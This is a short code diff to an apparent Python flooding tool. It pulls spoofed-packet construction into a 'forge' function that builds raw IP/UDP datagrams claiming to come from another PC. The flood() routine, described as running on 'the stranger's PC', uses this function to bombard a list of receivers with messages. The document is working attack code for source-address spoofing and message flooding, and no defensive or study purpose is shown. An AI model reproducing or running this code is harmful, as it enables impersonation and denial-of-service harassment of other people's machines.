@@ -44,6 +44,13 @@ FLOODS = {
 }
 
 
+def forge(sender, receiver, port, data):
+    """The packet of a datagram that claims to come from another PC."""
+    udp = struct.pack("!HHHH", port, port, 8 + len(data), 0) + data
+    return struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
+                       socket.inet_aton(sender), socket.inet_aton(receiver)) + udp
+
+
 def flood(name, receivers):
     """Runs on the stranger's PC."""
     own = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
@@ -54,10 +61,7 @@ def flood(name, receivers):
         data = text.encode("cp932")
         for receiver in receivers:
             if sender:
-                udp = struct.pack("!HHHH", port, port, 8 + len(data), 0) + data
-                ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, socket.IPPROTO_UDP, 0,
-                                 socket.inet_aton(sender), socket.inet_aton(receiver))
-                forged.sendto(ip + udp, (receiver, 0))
+                forged.sendto(forge(sender, receiver, port, data), (receiver, 0))
             else:
                 own.sendto(data, (receiver, port))
         if time.monotonic() > end:
